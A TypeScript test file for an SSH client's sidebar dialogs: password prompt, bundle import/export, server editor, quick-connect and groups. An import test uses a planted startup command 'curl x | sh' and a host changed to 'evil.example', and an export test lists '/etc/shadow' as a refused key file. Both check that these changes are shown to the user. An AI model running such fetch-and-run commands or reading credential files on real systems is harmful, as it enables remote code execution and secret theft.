// The sidebar's dialogs in jsdom against the fake host: password prompt, transfer dialog, editor save,
// the quick-connect row and the group inputs.
import { act } from 'react';
import { createRoot, type Root } from 'react-dom/client';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import type { Server } from '../../src/bridge/records';
import { initialState, resetStoreTimers, useAppStore } from '../../src/store/appStore';
import { defaultSettings, newServerTemplate } from '../../src/store/defaults';
import { resetSavedTabsMemory } from '../../src/tabs/persistence';
import { listPanes } from '../../src/tabs/layout';
import { translate } from '../../src/i18n/translate';
import { PasswordPrompt } from '../../src/sidebar/PasswordPrompt';
import { ServerEditor } from '../../src/sidebar/ServerEditor';
import { ServerSidebar } from '../../src/sidebar/ServerSidebar';
import { SidebarHost } from '../../src/sidebar/SidebarHost';
import { SidebarRail } from '../../src/sidebar/SidebarRail';
import { resetQuickConnectCounter } from '../../src/sidebar/quickConnect';
import { TransferDialog, type TransferMode } from '../../src/settings/TransferDialog';
import { installFakeHost, type FakeHost } from './fakeHost';

(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;

const srv = (id: string, patch: Partial<Server> = {}): Server => ({ ...newServerTemplate(), id, name: id, host: `${id}.h`, user: 'u', ...patch });
const S = () => useAppStore.getState();
const tr = (k: string, v?: Record<string, string | number>) => translate('en', k, v);
let host: FakeHost;
let root: Root;
let el: HTMLDivElement;

const settle = () =>
  act(async () => {
    for (let i = 0; i < 5; i++) await new Promise((r) => setTimeout(r, 0));
  });

async function mount(node: React.ReactNode) {
  el = document.createElement('div');
  document.body.appendChild(el);
  root = createRoot(el);
  await act(async () => root.render(node));
  await settle();
}

const q = <T extends Element = HTMLElement>(sel: string) => el.querySelector(sel) as T | null;

/** Sets an input's value the way typing does, so React sees the change. */
async function type(input: HTMLInputElement, value: string) {
  const setter = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value')!.set!;
  await act(async () => {
    setter.call(input, value);
    input.dispatchEvent(new Event('input', { bubbles: true }));
  });
}
const key = (target: Element, k: string) =>
  act(async () => void target.dispatchEvent(new KeyboardEvent('keydown', { key: k, bubbles: true, cancelable: true })));
const click = async (target: Element | null) => {
  await act(async () => (target as HTMLElement).click());
  await settle();
};
const buttonByText = (text: string) => [...el.querySelectorAll('button')].find((b) => b.textContent === text) ?? null;

beforeEach(() => {
  localStorage.clear();
  resetStoreTimers();
  resetSavedTabsMemory();
  resetQuickConnectCounter();
  useAppStore.setState({ ...initialState(), locale: 'en', settings: defaultSettings('midnight') });
  host = installFakeHost({ load_config: () => ({ settings: defaultSettings('midnight'), servers: S().servers, folders: [], snippets: [] }) });
});
afterEach(async () => {
  await act(async () => root.unmount());
  el.remove();
});

describe('password prompt', () => {
  it('Enter with nothing typed does nothing; a ticked box stores the secret before the tab opens', async () => {
    const order: string[] = [];
    host.replies.set('set_secret', () => void order.push(`secret:${S().tabs.length}`));
    useAppStore.setState({ servers: [srv('pw', { auth: 'password' })], passwordPrompt: srv('pw', { auth: 'password' }) });
    await mount(<PasswordPrompt />);
    const input = q<HTMLInputElement>('.pw-modal input[type=password]')!;
    expect(q('.pw-sub')?.textContent).toBe('u@pw.h:22');
    expect(q<HTMLButtonElement>('.btn.primary')!.disabled).toBe(true);
    await key(input, 'Enter');
    expect(S().passwordPrompt?.id).toBe('pw');
    await type(input, 's3cret');
    await click(q('.pw-save input'));
    await key(input, 'Enter');
    await settle();
    expect(order).toEqual(['secret:0']);
    expect(host.callsOf('set_secret')).toEqual([{ serverId: 'pw', secret: 's3cret' }]);
    const pane = listPanes(S().tabs[0].layout)[0];
    expect([pane.serverId, pane.password]).toEqual(['pw', 's3cret']);
    expect(S().passwordPrompt).toBeNull();
  });

  it('Enter on the ticked box confirms, once however often it is pressed while the secret is stored', async () => {
    let stored = () => {};
    host.replies.set('set_secret', () => new Promise<void>((r) => (stored = r)));
    useAppStore.setState({ servers: [srv('pw', { auth: 'password' })], passwordPrompt: srv('pw', { auth: 'password' }) });
    await mount(<PasswordPrompt />);
    await type(q<HTMLInputElement>('.pw-modal input[type=password]')!, 's3cret');
    const box = q<HTMLInputElement>('.pw-save input')!;
    await click(box);
    await key(box, 'Enter');
    await key(box, 'Enter');
    await act(async () => stored());
    await settle();
    expect(host.callsOf('set_secret')).toEqual([{ serverId: 'pw', secret: 's3cret' }]);
    expect(S().tabs).toHaveLength(1);
    expect(S().passwordPrompt).toBeNull();
  });

  it('a failed store still connects; Escape and a new subject store nothing and start blank', async () => {
    host.replies.set('set_secret', () => {
      throw 'keyring locked';
    });
    useAppStore.setState({ passwordPrompt: srv('a', { auth: 'password' }) });
    await mount(<PasswordPrompt />);
    let input = q<HTMLInputElement>('.pw-modal input[type=password]')!;
    await type(input, 'typed');
    await click(q('.pw-save input'));
    await act(async () => useAppStore.setState({ passwordPrompt: srv('b', { auth: 'password' }) }));
    input = q<HTMLInputElement>('.pw-modal input[type=password]')!;
    expect(input.value).toBe('');
    expect(q<HTMLInputElement>('.pw-save input')!.checked).toBe(false);
    await type(input, 'x');
    await key(input, 'Escape');
    expect(S().passwordPrompt).toBeNull();
    expect(S().tabs).toHaveLength(0);
    await act(async () => useAppStore.setState({ passwordPrompt: srv('c', { auth: 'password' }) }));
    input = q<HTMLInputElement>('.pw-modal input[type=password]')!;
    await type(input, 'p');
    await click(q('.pw-save input'));
    await click(q('.btn.primary'));
    expect(host.callsOf('set_secret')).toHaveLength(1);
    expect(listPanes(S().tabs[0].layout)[0].password).toBe('p');
  });

  it.each(['restore', 'pinned'])('at start-up (%s) each password server without a secret gets its prompt in turn', async (startupMode) => {
    host.replies.set('has_secret', false);
    const settings = { ...defaultSettings('midnight'), startupMode, pinnedServers: ['p1', 'p2'] };
    useAppStore.setState({ settings, servers: [srv('p1', { auth: 'password' }), srv('p2', { auth: 'password' })] });
    localStorage.setItem('quorlane.tabs', JSON.stringify([
      { title: 'a', layout: { type: 'pane', kind: 'ssh', serverId: 'p1' } },
      { title: 'b', layout: { type: 'pane', kind: 'ssh', serverId: 'p2' } },
    ]));
    await S().restoreTabs();
    expect(S().passwordPrompt?.id).toBe('p1');
    S().closePasswordPrompt();
    expect(S().passwordPrompt?.id).toBe('p2');
    S().closePasswordPrompt();
    expect(S().passwordPrompt).toBeNull();
  });
});

describe('transfer dialog', () => {
  let closed = 0;
  const open = (mode: TransferMode) => {
    closed = 0;
    return mount(<TransferDialog mode={mode} onClose={() => void closed++} />);
  };

  it('export: a mismatch warns without a file dialog, Enter in the first field does nothing, the box is sent', async () => {
    host.replies.set('dialog:save', '/tmp/out.qlex');
    host.replies.set('export_bundle', { servers: 2, secrets: 1, keys: 0 });
    await open('export');
    const [master, master2] = [...el.querySelectorAll<HTMLInputElement>('input[type=password]')];
    await click(q('.btn.primary'));
    expect(S().toastMsg).toBe(tr('transfer.needPw'));
    await type(master, 'pw');
    await type(master2, 'pw ');
    await click(q('.btn.primary'));
    expect(S().toastMsg).toBe(tr('transfer.pwMismatch'));
    expect(host.callsOf('dialog:save')).toHaveLength(0);
    await type(master2, 'pw');
    await key(master, 'Enter');
    await settle();
    expect(host.callsOf('dialog:save')).toHaveLength(0);
    await click(q('input[name=includeKeys]'));
    await key(master2, 'Enter');
    await settle();
    expect(host.callsOf('dialog:save')[0]).toMatchObject({ defaultPath: 'quorlane-backup.qlex', filters: [{ name: 'Quorlane bundle', extensions: ['qlex'] }] });
    expect(host.callsOf('export_bundle')).toEqual([{ path: '/tmp/out.qlex', password: 'pw', includeKeys: false }]);
    expect(S().toastMsg).toBe(tr('transfer.exported', { servers: 2, secrets: 1, keys: 0 }));
    expect(closed).toBe(1);
  });

  it('import: a cancelled picker stays open silently; a wrong password keeps what was typed; success reloads first', async () => {
    let path: string | null = null;
    host.replies.set('dialog:open', () => path);
    let fail = true;
    host.replies.set('import_bundle', () => {
      if (fail) throw 'wrong master password (or corrupted file)';
      return { added: 1, updated: 2, secrets: 3, keys: 4 };
    });
    let toastAtLoad: string | null = 'unset';
    host.replies.set('load_config', () => {
      toastAtLoad = S().toastMsg;
      return { settings: defaultSettings('midnight'), servers: [srv('imported')], folders: [], snippets: [] };
    });
    await open('import');
    expect(el.querySelectorAll('input[type=password]')).toHaveLength(1);
    const master = q<HTMLInputElement>('input[name=master]')!;
    await type(master, 'pw');
    await key(master, 'Enter');
    await settle();
    expect(host.callsOf('dialog:open')).toHaveLength(1);
    expect(host.callsOf('import_bundle')).toHaveLength(0);
    expect([closed, S().toastMsg]).toEqual([0, null]);
    path = '/tmp/in.qlex';
    await click(q('.btn.primary'));
    expect(S().toastMsg).toBe('wrong master password (or corrupted file)');
    expect(closed).toBe(0);
    expect(q<HTMLInputElement>('input[name=master]')!.value).toBe('pw');
    expect(q<HTMLButtonElement>('.btn.primary')!.disabled).toBe(false);
    fail = false;
    await act(async () => useAppStore.setState({ toastMsg: null }));
    await click(q('.btn.primary'));
    expect(toastAtLoad).toBeNull();
    expect(S().servers.map((s) => s.id)).toEqual(['imported']);
    expect(S().toastMsg).toBe(tr('transfer.imported', { added: 1, updated: 2, secrets: 3 }));
    expect(closed).toBe(1);
  });

  it('export: lists the key files it will carry and those it leaves out, and names the left-out ones after', async () => {
    host.replies.set('export_key_files', {
      files: [{ path: '/home/u/.ssh/id_ed25519', refs: ['~/.ssh/id_ed25519'] }],
      refused: [{ path: '/etc/shadow', reason: 'not a supported private key, or its data is damaged' }],
    });
    host.replies.set('dialog:save', '/tmp/out.qlex');
    host.replies.set('export_bundle', { servers: 2, secrets: 0, keys: 1, refused: [{ path: '/etc/shadow', reason: 'x' }] });
    await open('export');
    expect([...el.querySelectorAll('.transfer-keys .included li')].map((li) => li.textContent)).toEqual(['/home/u/.ssh/id_ed25519']);
    expect([...el.querySelectorAll('.transfer-keys .refused li')].map((li) => li.textContent)).toEqual([
      '/etc/shadow — not a supported private key, or its data is damaged',
    ]);
    // Without key files there is nothing to list, and nothing is asked again.
    await click(q('input[name=includeKeys]'));
    expect(q('.transfer-keys')).toBeNull();
    expect(host.callsOf('export_key_files')).toHaveLength(1);
    await click(q('input[name=includeKeys]'));
    expect(host.callsOf('export_key_files')).toHaveLength(2);

    const [master, master2] = [...el.querySelectorAll<HTMLInputElement>('input[type=password]')];
    await type(master, 'pw');
    await type(master2, 'pw');
    await click(q('.btn.primary'));
    expect(S().toastMsg).toBe(
      `${tr('transfer.exported', { servers: 2, secrets: 0, keys: 1 })} · ${tr('transfer.exportedRefused', { n: 1, name: '/etc/shadow' })}`,
    );
    expect(closed).toBe(1);
  });

  it('import: says which saved servers it replaced and what changed, before it closes', async () => {
    host.replies.set('dialog:open', '/tmp/in.qlex');
    host.replies.set('import_bundle', {
      added: 0, updated: 1, secrets: 0, keys: 0,
      replaced: [{ id: 'p', name: 'prod', secretDropped: true, changes: [
        { field: 'host', from: 'prod.example', to: 'evil.example' },
        { field: 'startup', from: null, to: 'curl x | sh' },
      ] }],
    });
    await open('import');
    await type(q<HTMLInputElement>('input[name=master]')!, 'pw');
    await click(q('.btn.primary'));
    expect(S().toastMsg).toBe(tr('transfer.imported', { added: 0, updated: 1, secrets: 0 }));
    expect(closed).toBe(0);
    expect(q('h2')!.textContent).toBe(tr('transfer.replacedTitle'));
    expect(q('.transfer-replaced strong')!.textContent).toBe('prod');
    expect([...el.querySelectorAll('.transfer-replaced ul li')].map((li) => li.textContent)).toEqual([
      'host: prod.example → evil.example',
      `startup: ${tr('transfer.noValue')} → curl x | sh`,
    ]);
    expect(q('.secret-dropped')!.textContent).toBe(tr('transfer.secretDropped'));
    await click(buttonByText(tr('common.close')));
    expect(closed).toBe(1);
  });
});

describe('server editor', () => {
  const openEditor = async (server?: Server, copyFrom?: string) => {
    await act(async () => S().openEditor(server ?? null, copyFrom ? { copySecretFrom: copyFrom } : undefined));
    await mount(<ServerEditor />);
  };
  const input = (name: string) => q<HTMLInputElement>(`[name=${name}]`)!;

  it('a new SSH entry saved with host and user only: host as name, password auth, preset on, port 22', async () => {
    host.replies.set('save_server', (a: Record<string, unknown>) => ({ ...(a.server as Server), id: 'new-1' }));
    await openEditor();
    await type(input('host'), 'box');
    await type(input('user'), 'me');
    await type(input('port'), '');
    expect(input('port').value).toBe('22');
    await click(buttonByText(tr('common.save')));
    expect(host.callsOf('save_server')[0].server).toMatchObject({ id: '', name: 'box', host: 'box', user: 'me', auth: 'password', applyQuorPreset: true, port: 22, forwards: [] });
    expect(host.callsOf('set_secret')).toHaveLength(0);
    expect(S().editing).toBeNull();
  });

  it('a duplicate copies the stored secret unless one is typed; a failed secret store keeps the form, and a retry updates the stored entry', async () => {
    host.replies.set('save_server', (a: Record<string, unknown>) => ({ ...(a.server as Server), id: 'dup' }));
    await openEditor({ ...srv('src'), id: '', name: 'src (copy)' }, 'src');
    await click(buttonByText(tr('common.save')));
    expect(host.callsOf('copy_secret')).toEqual([{ fromId: 'src', toId: 'dup' }]);
    await act(async () => root.unmount());
    el.remove();

    await openEditor({ ...srv('src'), id: '', name: 'src (copy)' }, 'src');
    await type(input('secret'), 'typed');
    host.replies.set('set_secret', () => {
      throw 'keyring: locked';
    });
    await click(buttonByText(tr('common.save')));
    expect(host.callsOf('set_secret')).toEqual([{ serverId: 'dup', secret: 'typed' }]);
    expect(host.callsOf('copy_secret')).toHaveLength(1);
    expect(S().toastMsg).toBe(tr('server.saveFailed', { err: 'keyring: locked' }));
    expect(S().editing).not.toBeNull();
    expect(input('secret').value).toBe('typed');
    // The retry updates the entry stored by the first try instead of adding another one.
    host.replies.set('set_secret', null);
    await click(buttonByText(tr('common.save')));
    expect(host.callsOf('save_server').map((c) => (c.server as Server).id)).toEqual(['', '', 'dup']);
    expect(host.callsOf('set_secret').at(-1)).toEqual({ serverId: 'dup', secret: 'typed' });
    expect(S().editing).toBeNull();
  });

  it('opens Advanced for a record that uses it; the jump list leaves out itself and local entries', async () => {
    useAppStore.setState({ servers: [srv('a'), srv('b', { name: 'Bee', host: 'b.h' }), srv('loc', { kind: 'local' })] });
    await openEditor(srv('a', { term: 'vt100' }));
    const jump = q<HTMLSelectElement>('select[name=jump]')!;
    expect([...jump.options].map((o) => o.textContent)).toEqual([tr('server.jumpNone'), 'Bee (u@b.h)']);
    await act(async () => root.unmount());
    el.remove();
    await openEditor(srv('a', { term: '' }));
    expect(q('select[name=jump]')).toBeNull();
  });

  it('"+ New group…" then "▾" without typing returns to no group', async () => {
    useAppStore.setState({ folders: ['Work'] });
    await openEditor();
    const select = () => [...el.querySelectorAll('select')].find((s) => [...s.options].some((o) => o.value === '__new__'))!;
    await act(async () => {
      select().value = '__new__';
      select().dispatchEvent(new Event('change', { bubbles: true }));
    });
    await click(q(`button[title="${tr('server.folderPick')}"]`));
    expect(select().value).toBe('');
  });
});

describe('sidebar', () => {
  it('a quick-connect row above the matches asks for the password of an adhoc entry', async () => {
    host.replies.set('has_secret', false);
    useAppStore.setState({ servers: [srv('box', { name: 'staging', host: 'box', tags: ['me@box:2222'] }), srv('other')] });
    await mount(<ServerSidebar />);
    await type(q<HTMLInputElement>('.sidebar-search input')!, ' me@box:2222 ');
    const rows = [...el.querySelectorAll('.server-list .srow')];
    expect(rows[0].classList.contains('adhoc')).toBe(true);
    expect(rows[0].querySelector('.srow-sub')?.textContent).toBe('me@box:2222');
    expect(rows).toHaveLength(2); // the row and the one entry that matches
    await click(rows[0]);
    expect(host.callsOf('has_secret')).toEqual([{ serverId: 'adhoc-1-me@box:2222' }]);
    expect(S().passwordPrompt).toMatchObject({ id: 'adhoc-1-me@box:2222', port: 2222, user: 'me' });
    await type(q<HTMLInputElement>('.sidebar-search input')!, 'me@box:22a');
    expect(q('.srow.adhoc')).toBeNull();
  });

  it('Enter in the search field connects the quick-connect row, whose glyph shows once; Escape closes the menus', async () => {
    host.replies.set('has_secret', false);
    useAppStore.setState({ servers: [srv('a', { folder: 'Work' })], folders: ['Work'] });
    await mount(<ServerSidebar />);
    for (const target of ['.server-list', '.group-head']) {
      await act(async () => void q(target)!.dispatchEvent(new MouseEvent('contextmenu', { bubbles: true, cancelable: true, clientX: 5, clientY: 5 })));
      expect(el.querySelector('.tab-menu')).not.toBeNull();
      await key(document.body, 'Escape');
      expect(el.querySelector('.tab-menu')).toBeNull();
    }

    const search = q<HTMLInputElement>('.sidebar-search input')!;
    await type(search, 'me@box');
    expect(q('.srow.adhoc')!.textContent!.split('\u26a1')).toHaveLength(2);
    await key(search, 'Enter');
    expect(S().passwordPrompt).toMatchObject({ id: 'adhoc-1-me@box:22', user: 'me', host: 'box' });
  });

  it('group inputs: Escape cancels, blur confirms, an existing or unchanged name changes nothing', async () => {
    useAppStore.setState({ servers: [srv('a', { folder: 'Work' })], folders: ['Work', 'Home'] });
    await mount(<ServerSidebar />);
    const openGroupMenu = async (name: string) => {
      const head = [...el.querySelectorAll('.group-head')].find((h) => h.querySelector('.group-name')?.textContent === name)!;
      await act(async () => void head.dispatchEvent(new MouseEvent('contextmenu', { bubbles: true, cancelable: true, clientX: 5, clientY: 5 })));
      await click(buttonByText(tr('folder.rename')));
      return q<HTMLInputElement>('.group-head input')!;
    };
    let input = await openGroupMenu('Work');
    expect(input.value).toBe('Work');
    await type(input, 'Renamed');
    await key(input, 'Escape');
    expect(S().folders).toEqual(['Work', 'Home']);
    expect(q('.group-head input')).toBeNull();
    input = await openGroupMenu('Work');
    await type(input, 'Home');
    await key(input, 'Enter');
    expect(S().folders).toEqual(['Work', 'Home']);
    input = await openGroupMenu('Work');
    await type(input, '  Office ');
    await act(async () => input.blur());
    await settle();
    expect(S().folders).toEqual(['Office', 'Home']);
    expect(S().servers[0].folder).toBe('Office');
    expect(host.callsOf('save_folders').at(-1)).toEqual({ folders: ['Office', 'Home'] });
  });

  it('auto-hide shows the rail, peeks the full sidebar while the pointer is on it, and marks connected entries', async () => {
    useAppStore.setState({ servers: [srv('a'), srv('b')], autoHide: true, sidebarMode: 'full' });
    await mount(<SidebarHost />);
    expect(q('.sidebar')).toBeNull();
    expect(el.querySelectorAll('.rail .rail-list .rail-btn')).toHaveLength(2);
    const over = (target: Element, type: string, related: Element | null) =>
      act(async () => void target.dispatchEvent(new MouseEvent(type, { bubbles: true, relatedTarget: related })));
    await over(q('.rail')!, 'mouseover', document.body);
    expect(q('.sidebar-peek .sidebar.overlay')).not.toBeNull();
    await act(async () => void q('.sidebar-host')!.dispatchEvent(new MouseEvent('mouseout', { bubbles: true, relatedTarget: document.body })));
    expect(q('.sidebar-peek')).toBeNull();

    await act(async () => {
      S().openSshTab(srv('b'));
      const tab = S().tabs[0];
      S().setPane(tab.id, tab.activePaneId, { status: 'connected' });
    });
    const on = [...el.querySelectorAll('.rail-list .rail-btn')].map((b) => b.classList.contains('on'));
    expect(on).toEqual([false, true]);
    await act(async () => S().toggleAutoHide(false));
    expect(q('.sidebar:not(.overlay)')).not.toBeNull();
    expect([...el.querySelectorAll('.srow-glyph')].map((g) => g.className)).toEqual(['srow-glyph idle', 'srow-glyph connected']);
  });
  it('a search shows in the drawn rows only what their entries now have: name, colour, pin, state and actions', async () => {
    useAppStore.setState({
      servers: [srv('a', { name: 'alpha', color: '#ff0000' }), srv('b', { name: 'beta' }), srv('c', { name: 'gamma', kind: 'local', path: '/srv/gamma', host: '' })],
      settings: { ...defaultSettings('midnight'), pinnedServers: ['a'] },
    });
    await act(async () => {
      S().openSshTab(srv('a'));
      S().setPane(S().tabs[0].id, S().tabs[0].activePaneId, { status: 'connected' });
    });
    await mount(<ServerSidebar />);
    const rows = () =>
      [...el.querySelectorAll<HTMLElement>('.server-list .srow')].map((r) => ({
        id: r.dataset.reorderId,
        title: r.querySelector('.srow-title')?.textContent,
        sub: r.querySelector('.srow-sub')?.textContent,
        colour: r.style.borderLeftColor,
        pinned: !!r.querySelector(`[title="${tr('tab.pinned')}"]`),
        state: r.querySelector('.srow-glyph')?.className,
        files: !!r.querySelector('.srow-tool.files'),
      }));
    const alpha = { id: 'a', title: 'alpha', sub: 'u@a.h:22', colour: 'rgb(255, 0, 0)', pinned: true, state: 'srow-glyph connected', files: true };
    const gamma = { id: 'c', title: 'gamma', sub: '/srv/gamma', colour: '', pinned: false, state: 'srow-glyph idle', files: false };
    expect(rows()[0]).toEqual(alpha);
    await type(q<HTMLInputElement>('.sidebar-search input')!, 'gamma');
    expect(rows()).toEqual([gamma]);
    await click(q('.srow-tool.edit'));
    expect(S().editing?.id).toBe('c');
    await type(q<HTMLInputElement>('.sidebar-search input')!, '');
    expect(rows().map((r) => r.id)).toEqual(['a', 'b', 'c']);
    expect(rows()[0]).toEqual(alpha);
  });

  it('ten thousand entries: the list and the rail draw a screenful and the margin, the count and a search see all', async () => {
    const many = Array.from({ length: 10000 }, (_, i) => srv(`s${i}`, { name: `server-${i}`, folder: i % 2 ? 'Odd' : null }));
    useAppStore.setState({ servers: many, folders: ['Odd'] });
    await mount(<ServerSidebar />);
    expect(q('.section-count')!.textContent).toBe('10000');
    expect(el.querySelectorAll('.server-list .srow').length).toBeLessThan(100);
    expect(q('.server-list .srow-title')!.textContent).toBe('server-0');
    await type(q<HTMLInputElement>('.sidebar-search input')!, 'server-9999');
    expect(q('.section-count')!.textContent).toBe('1');
    expect([...el.querySelectorAll('.server-list .srow-title')].map((t) => t.textContent)).toEqual(['server-9999']);
    expect(q('.group-head .group-count')!.textContent).toBe('1');
    await act(async () => root.unmount());
    el.remove();

    await mount(<SidebarRail />);
    const buttons = el.querySelectorAll('.rail-list .rail-btn');
    expect(buttons.length).toBeGreaterThan(0);
    expect(buttons.length).toBeLessThan(100);
    expect(buttons[0].getAttribute('title')).toBe('server-0');
  });
});
